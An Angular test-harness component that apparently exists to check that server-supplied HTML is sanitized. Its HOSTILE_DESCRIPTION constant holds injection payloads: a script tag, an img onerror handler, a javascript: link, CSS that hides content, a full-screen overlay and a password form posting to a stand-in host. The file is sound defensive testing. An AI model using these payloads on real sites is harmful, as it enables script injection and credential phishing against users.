import { Component } from '@angular/core';
import { FormControl, FormGroup } from '@angular/forms';

/** Server text that tries to run code, restyle, cover and navigate the app; only its text may show. */
export const HOSTILE_DESCRIPTION =
  '<p>Welcome to <b>Open House</b></p>' +
  '<style>ion-content { display: none }</style>' +
  '<div style="position: fixed; inset: 0; z-index: 99999; background: #fff">Cover</div>' +
  '<form action="https://collector.test/"><input type="password" name="pw"></form>' +
  '<img src="x" alt="" onerror="window.__hostile = \'img\'">' +
  "<script>window.__hostile = 'script'</script>" +
  '<a id="hostile-link" href="javascript:window.__hostile = \'link\'">Tap here</a>';

/** Hosts shared widgets and inputs on their own for browser tests; in browser-test builds only. */
@Component({
  selector: 'app-kit-harness',
  templateUrl: './kit-harness.page.html',
  standalone: false,
})
export class KitHarnessPage {
  readonly description = HOSTILE_DESCRIPTION;
  readonly signature = new FormControl<string | null>(null);
  readonly dateOfBirth = new FormControl<string | null>('2015-03-10');
  readonly contact = new FormGroup({
    country_code: new FormControl<string | null>(null),
    contact: new FormControl<string | null>(null),
  });
}
